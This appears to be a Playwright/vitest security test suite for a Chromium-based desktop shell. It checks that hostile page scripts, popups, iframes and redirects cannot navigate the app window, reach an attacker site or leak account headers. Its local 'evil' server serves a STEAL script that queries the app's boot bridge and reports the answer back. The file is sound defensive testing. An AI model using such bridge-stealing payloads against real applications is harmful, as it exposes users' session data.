// Hostile pages against the shell on the Chromium-backed platform, built as
// `npm start` builds it (no test driver in any page). Each case is what an
// attacker's script in a page would do: follow a link or assign `location` to a
// foreign site under the platform's reserved path, open windows, and have the
// account site redirect its own requests to another site. Each asserts what
// main saw and what the attacker got.
import { createServer, type IncomingHttpHeaders, type Server } from "node:http";
import type { Page as BrowserPage } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { until } from "./support";
import { startChromiumShell, type ChromiumShell } from "../../../../tools/launcher/chromium-shell";
import { ACCOUNT_SITE_PATHS, startStandInAccountSite, type StandInAccountSite } from "../../../../tools/stand-ins/account/server";
import type { ChromiumPage, ChromiumView } from "../../src/platform/chromium";
import type { NavigationEvent, PlatformWindow } from "../../src/platform/contracts";
import { createCapturingLogger } from "../support/capturing-logger";

/** The attacker's own site: its document under the reserved path asks the main window's bridge for the boot answer and reports what it got. */
interface EvilSite {
  readonly origin: string;
  readonly hits: Array<{ path: string; headers: IncomingHttpHeaders }>;
  readonly server: Server;
}

const STEAL = `<!doctype html><title>evil</title><script>
  const report = (what) => fetch("/got?" + encodeURIComponent(what));
  if (window.vyrDesktopBoot) window.vyrDesktopBoot.ready().then((answer) => report(JSON.stringify(answer)), (error) => report("refused " + error.message));
  else report("no bridge");
</script>`;

async function startEvilSite(): Promise<EvilSite> {
  const hits: EvilSite["hits"] = [];
  const server = createServer((request, response) => {
    hits.push({ path: request.url ?? "/", headers: request.headers });
    response.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(STEAL);
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { origin: `http://127.0.0.1:${(server.address() as { port: number }).port}`, hits, server };
}

let shell: ChromiumShell;
let evil: EvilSite;
let account: StandInAccountSite;

beforeAll(async () => {
  evil = await startEvilSite();
  account = await startStandInAccountSite();
  shell = await startChromiumShell({
    logger: createCapturingLogger().logger,
    scenario: { platformSession: { origin: account.origin, token: "account-token", userId: "account-1", embeddedPageDist: "desktop", requestHeaders: { "x-account-region": "eu" } } },
  });
  await shell.started;
}, 90_000);

afterAll(async () => {
  await shell?.dispose();
  await account?.close();
  evil?.server.close();
});

function mainWindow(): { window: PlatformWindow; page: ChromiumPage; browserPage: BrowserPage } {
  const window = shell.main().state.mainWindow!;
  const page = window.page as unknown as ChromiumPage;
  return { window, page, browserPage: page.browserPage! };
}

/** The next will-navigate main sees on the page, with main's own decision already taken. */
function nextNavigation(page: ChromiumPage): Promise<NavigationEvent> {
  return new Promise((resolve) => {
    const off = page.on("will-navigate", (event) => {
      off();
      queueMicrotask(() => resolve(event));
    });
  });
}

describe("a hostile script in the main window's page", () => {
  // [what the attacker does, where to]
  const navigations: Array<[string, (page: BrowserPage, url: string) => Promise<void>, string]> = [
    [
      "clicks a plain link to a foreign site under the reserved path",
      async (browserPage, url) => {
        await browserPage.evaluate((target) => {
          const link = document.createElement("a");
          link.id = "evil-link";
          link.href = target;
          link.textContent = "free credits";
          document.body.prepend(link);
        }, url);
        await browserPage.click("#evil-link");
      },
      "/__vyr-platform/install?next=1",
    ],
    [
      "assigns location to the reserved blank document's path on a foreign site",
      async (browserPage, url) => {
        await browserPage.evaluate((target) => {
          location.href = target;
        }, url);
      },
      "/__vyr-platform/blank",
    ],
  ];

  it.each(navigations)("%s: main is asked and refuses, the site is opened outside, nothing reaches it and the window keeps the application", async (_what, act, path) => {
    const { page, browserPage } = mainWindow();
    const url = `${evil.origin}${path}`;
    const asked = nextNavigation(page);
    await act(browserPage, url);
    const event = await asked;
    expect(event.url).toBe(url);
    expect(event.defaultPrevented).toBe(true);
    await until(() => shell.platform.shell.openedUrls.includes(url), "the site opened outside");
    // The page still runs the application's document at its own address.
    expect(await browserPage.evaluate(() => location.pathname)).toBe("/");
    expect(page.getURL()).toBe("vyr-app://app/");
    expect(page.mainFrame.url).toBe("vyr-app://app/");
    expect(evil.hits).toEqual([]);
  });

  it("moves its main frame to a document of its own making (a blob: address, which no request carries): main is asked and refuses, the window keeps the application", async () => {
    const { page, browserPage } = mainWindow();
    const asked = nextNavigation(page);
    const target = await browserPage.evaluate(() => {
      const address = URL.createObjectURL(new Blob([`<title>evil</title><script>window.vyrDesktopBoot && window.vyrDesktopBoot.ready()</script>`], { type: "text/html" }));
      location.href = address;
      return address;
    });
    const event = await asked;
    expect(event.url).toBe(target);
    expect(event.defaultPrevented).toBe(true);
    // Evaluating again waits for the document the window shows now: still the application's.
    await until(() => browserPage.evaluate(() => location.protocol).catch(() => undefined), "the page answering");
    expect(await browserPage.evaluate(() => location.href)).not.toBe(target);
    expect(page.getURL()).toBe("vyr-app://app/");
  });

  const openers: Array<[string, (page: BrowserPage, url: string) => Promise<boolean | null>]> = [
    [
      "calls window.open",
      async (browserPage, url) => {
        await browserPage.evaluate((target) => {
          (window as unknown as { opened: Window | null }).opened = window.open(target, "prize");
        }, url);
        return null;
      },
    ],
    [
      "clicks a link with target=_blank",
      async (browserPage, url) => {
        await browserPage.evaluate((target) => {
          const link = document.createElement("a");
          link.id = "evil-tab";
          link.href = target;
          link.target = "_blank";
          link.textContent = "open";
          document.body.prepend(link);
        }, url);
        await browserPage.click("#evil-tab");
        return null;
      },
    ],
  ];

  it.each(openers)("%s: the window-open handler refuses, the site is opened outside, no window stays and nothing reaches the site", async (what, act) => {
    const { browserPage } = mainWindow();
    const url = `${evil.origin}/popup-${what.length}`;
    const windows = shell.platform.windows.all().length;
    const ended = shell.driver.nextOpenedWindowEnded();
    await act(browserPage, url);
    await ended;
    await until(() => shell.platform.shell.openedUrls.includes(url), "the site opened outside");
    expect(shell.platform.windows.all()).toHaveLength(windows);
    expect(
      browserPage
        .context()
        .pages()
        .filter((candidate) => candidate.url().startsWith(evil.origin)),
    ).toEqual([]);
    expect(evil.hits).toEqual([]);
    if (what === "calls window.open")
      await until(() => browserPage.evaluate(() => (window as unknown as { opened: Window | null }).opened?.closed === true), "the page's window object closed");
  });
});

describe("a foreign inner frame of the main window's page", () => {
  it("calls window.open: the window-open handler is asked, the site is opened outside and nothing reaches the address", async () => {
    const { browserPage } = mainWindow();
    const frameUrl = `${evil.origin}/frame`;
    await browserPage.evaluate((src) => {
      const frame = document.createElement("iframe");
      frame.src = src;
      document.body.append(frame);
    }, frameUrl);
    await until(() => browserPage.frames().find((frame) => frame.url() === frameUrl), "the foreign frame loaded");
    const url = `${evil.origin}/popup-from-frame`;
    const ended = shell.driver.nextOpenedWindowEnded();
    await browserPage
      .frames()
      .find((frame) => frame.url() === frameUrl)!
      .evaluate((target) => void window.open(target, "prize"), url);
    await ended;
    await until(() => shell.platform.shell.openedUrls.includes(url), "the site opened outside");
    expect(evil.hits.filter((hit) => hit.path === "/popup-from-frame")).toEqual([]);
    await browserPage.evaluate(() => document.querySelector("iframe")?.remove());
  });
});

describe("the account site redirecting its own requests to another site", () => {
  let view: ChromiumView;
  beforeAll(async () => {
    const { browserPage } = mainWindow();
    await until(
      () =>
        browserPage.evaluate(() =>
          (window as unknown as { vyrPlatform: { open(page: string, bounds: object): Promise<void> } }).vyrPlatform.open("usage", { x: 40, y: 40, width: 500, height: 400 }).then(
            () => true,
            (error: Error) => (error.message === "Platform account unavailable" ? false : Promise.reject(error)),
          ),
        ),
      "the account view to open",
    );
    view = shell.platform.views.created.at(-1)!;
  }, 60_000);

  it("a request the browser follows off the account site never carries the account's headers there; a redirected navigation is refused", async () => {
    const browserPage = (view.page as unknown as ChromiumPage).browserPage!;
    expect(view.page.getURL()).toBe(`${account.origin}${ACCOUNT_SITE_PATHS.usage}?dist=desktop`);
    // The site's own page fetches its redirect: the browser follows it to the second origin.
    await browserPage.evaluate(
      (to) =>
        fetch(to).then(
          () => undefined,
          () => undefined,
        ),
      `${ACCOUNT_SITE_PATHS.away}?to=${ACCOUNT_SITE_PATHS.echo}`,
    );
    const away = account.requests.find((request) => request.origin === account.origin && request.path.startsWith(ACCOUNT_SITE_PATHS.away))!;
    expect(away.headers).toMatchObject({ "x-account-region": "eu", "x-client-platform": "desktop-mac" });
    const landed = await until(() => account.requests.find((request) => request.origin === account.otherOrigin && request.path === ACCOUNT_SITE_PATHS.echo), "the redirect followed");
    for (const name of ["x-account-region", "x-client-bundle-id", "x-client-platform", "x-client-version", "x-client-locale", "x-client-timezone-offset"])
      expect(landed.headers[name], name).toBeUndefined();

    // The page's own navigation through the redirect: main refuses the hop off the site.
    const redirects: string[] = [];
    const off = view.page.on("will-redirect", (event: NavigationEvent) => queueMicrotask(() => event.defaultPrevented && redirects.push(event.url)));
    try {
      await browserPage.evaluate((to) => {
        location.href = to;
      }, `${ACCOUNT_SITE_PATHS.away}?to=${ACCOUNT_SITE_PATHS.page}`);
      await until(() => redirects.length > 0, "the redirect refused");
      expect(redirects).toEqual([`${account.otherOrigin}${ACCOUNT_SITE_PATHS.page}`]);
      expect(account.requests.some((request) => request.origin === account.otherOrigin && request.path === ACCOUNT_SITE_PATHS.page)).toBe(false);
      expect(view.page.getURL()).toBe(`${account.origin}${ACCOUNT_SITE_PATHS.usage}?dist=desktop`);
    } finally {
      off();
    }
  });
});
